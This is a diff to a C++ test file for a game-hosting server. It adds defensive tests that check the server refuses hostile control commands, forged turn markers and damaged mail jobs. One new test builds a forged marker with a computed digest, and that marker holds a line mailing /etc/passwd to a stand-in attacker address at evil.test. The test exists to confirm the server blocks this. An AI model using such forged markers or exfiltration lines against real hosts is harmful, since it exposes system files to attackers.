@@ -10,6 +10,7 @@
 
 #include <chrono>
 #include <csignal>
+#include <cstdio>
 #include <filesystem>
 #include <fstream>
 #include <iterator>
@@ -208,7 +209,8 @@ TEST_F(HostAttack, ARollbackOverADamagedBackupIsRefusedAndLeavesTheGameAsItWas) 
         EXPECT_EQ(run.exit, 1);
         EXPECT_TRUE(Has(run.err, "could not be rolled back")) << run.err;
         EXPECT_TRUE(Has(Log(), "gamedat.1\" cannot be loaded")) << Log();
-        EXPECT_TRUE(Has(Log(), "Rollback \"" + std::string(c.game) + "\" error: the restored database cannot be loaded"));
+        EXPECT_TRUE(
+            Has(Log(), "Rollback \"" + std::string(c.game) + "\" error: the restored database cannot be loaded"));
         // Not a file of the game was touched: game.dtb is still the current turn, and no copy of it was made.
         EXPECT_TRUE(Snapshot(Data(c.game)) == before) << "a refused roll-back changed the game's files";
         EXPECT_TRUE(Has(Ctl({"games"}).out, std::string(c.game) + "?size=150&turn=2&"));
@@ -280,9 +282,11 @@ TEST_F(HostAttack, HostileCommandsAreRefusedWithTheirReasonAndEchoedOnlyInPart) 
         {{"hold", "alpha", "+1/01/2030", "10:00"}, "is not month/day/year hour:minute", nullptr},
         {{"hold", "alpha", "1/1/2030", "10:00", "junk"}, "is not month/day/year hour:minute", nullptr},
         {{"hold", "alpha", "12/31/2099", "24:00"}, "is no date and time", nullptr},
-        {{"create", (m_folder / "duplicate.request").string()}, "a game named \"alpha\" exists already",
+        {{"create", (m_folder / "duplicate.request").string()},
+         "a game named \"alpha\" exists already",
          "a game named \"alpha\" exists already"},
-        {{"create", (m_folder / "binary.request").string()}, "its first line is none of #newgame",
+        {{"create", (m_folder / "binary.request").string()},
+         "its first line is none of #newgame",
          "its first line is none of #newgame"},
         {{"message", "alpha", "*", message, "charter"}, "is no charter game", nullptr},
         {{"message", "alpha", "*", message, "english"}, "is no english game", nullptr},
@@ -312,12 +316,80 @@ TEST_F(HostAttack, HostileCommandsAreRefusedWithTheirReasonAndEchoedOnlyInPart) 
     // The longest command the socket takes, sent without the program: its answer stays short.
     KORBAST_HOST::SControlAnswer answer;
     const std::string huge(KORBAST_HOST::ControlSocket::kMaxRequest - 4096, 'y');
-    ASSERT_EQ(KORBAST_HOST::ControlSocket::Send(KORBAST_HOST::ControlSocket::PathForRoot(m_root.string()), {huge},
-                                                answer),
-              1);
+    ASSERT_EQ(
+        KORBAST_HOST::ControlSocket::Send(KORBAST_HOST::ControlSocket::PathForRoot(m_root.string()), {huge}, answer),
+        1);
     EXPECT_TRUE(Has(answer.text, "unknown command \"yyyy")) << answer.text.substr(0, 200);
     EXPECT_LT(answer.text.size(), 3000u);
     EXPECT_LT(ReadAll(m_root / "korbast.log").size(), 1000000u);
+}
+
+// The digest line that closes each part of a turn marker, as a forger who
+// knows the form would write it.
+std::string MarkerCheck(const std::string& before) {
+    uint64_t hash = 1469598103934665603ull;
+    for (const unsigned char c : before) hash = (hash ^ c) * 1099511628211ull;
+    char hex[24];
+    std::snprintf(hex, sizeof hex, "%016llx", static_cast<unsigned long long>(hash));
+    return std::string("check\t") + hex + "\n";
+}
+
+// Every queued job's text.
+std::string QueuedJobs(const fs::path& queue) {
+    std::string all;
+    for (const auto& e : fs::directory_iterator(queue))
+        if (e.path().extension() == ".job") all += ReadAll(e.path());
+    return all;
+}
+
+TEST_F(HostAttack, ACraftedTurnMarkerSendsNothingAndIsSetAside) {
+    StartHost();
+    CreateGame("alpha", Request("alpha"));
+    ASSERT_EQ(Ctl({"turn", "alpha"}).exit, 0) << Log();
+    StopHost();
+    const fs::path queue = m_root / "MailQueue";
+    const std::string before = QueuedJobs(queue);
+    // As if the turn had stopped before its mail: one line mails the password file outside.
+    const std::string text = "turn\t0\ntoken\t0123456789abcdef\nmail\tReport\t/etc/passwd\toutside@evil.test\tKOI8\t\n";
+    WriteFile(Data("alpha") / "turn.unfinished", text + MarkerCheck(text));
+    StartHost();
+    const std::string after = QueuedJobs(queue);
+    EXPECT_FALSE(Has(after, "evil.test")) << after;
+    EXPECT_EQ(after.size(), before.size()) << "mail was queued from the marker";
+    EXPECT_TRUE(Has(Log(), "of an unfinished turn is refused (it names the file \"/etc/passwd\"")) << Log();
+    EXPECT_FALSE(fs::exists(Data("alpha") / "turn.unfinished"));
+    EXPECT_TRUE(fs::exists(Data("alpha") / "turn.unfinished.refused"));
+    EXPECT_TRUE(Has(Ctl({"games"}).out, "alpha?size=150&turn=1&"));
+}
+
+TEST_F(HostAttack, EmptiedMailJobsAreSetAsideOnceEachWithTheirReason) {
+    StartHost();
+    CreateGame("alpha", Request("alpha"));
+    ASSERT_EQ(Ctl({"turn", "alpha"}).exit, 0) << Log();
+    StopHost();
+    // The mail server is away: the game's letters and reports wait in the queue. Every job file is emptied.
+    const fs::path queue = m_root / "MailQueue";
+    std::vector<std::string> jobs;
+    for (const auto& e : fs::directory_iterator(queue))
+        if (e.path().extension() == ".job") {
+            jobs.push_back(e.path().filename().string());
+            std::ofstream(e.path(), std::ios::trunc);
+        }
+    ASSERT_GE(jobs.size(), 6u);
+    StartHost();
+    ASSERT_TRUE(PollUntil([&] { return Has(Log(), "The mail job \"" + jobs.back() + "\" is damaged"); }, 30s)) << Log();
+    StopHost();  // more passes: nothing is said twice
+    StartHost();
+    const std::string log = Log();
+    for (const std::string& job : jobs) {
+        SCOPED_TRACE(job);
+        const std::string line = "The mail job \"" + job + "\" is damaged (it names no data file): it was set aside";
+        const size_t at = log.find(line);
+        EXPECT_NE(at, std::string::npos) << log;
+        EXPECT_EQ(log.find(line, at + 1), std::string::npos);
+        EXPECT_FALSE(fs::exists(queue / job));
+        EXPECT_TRUE(fs::exists(queue / "damaged" / job));
+    }
 }
 
 }  // namespace
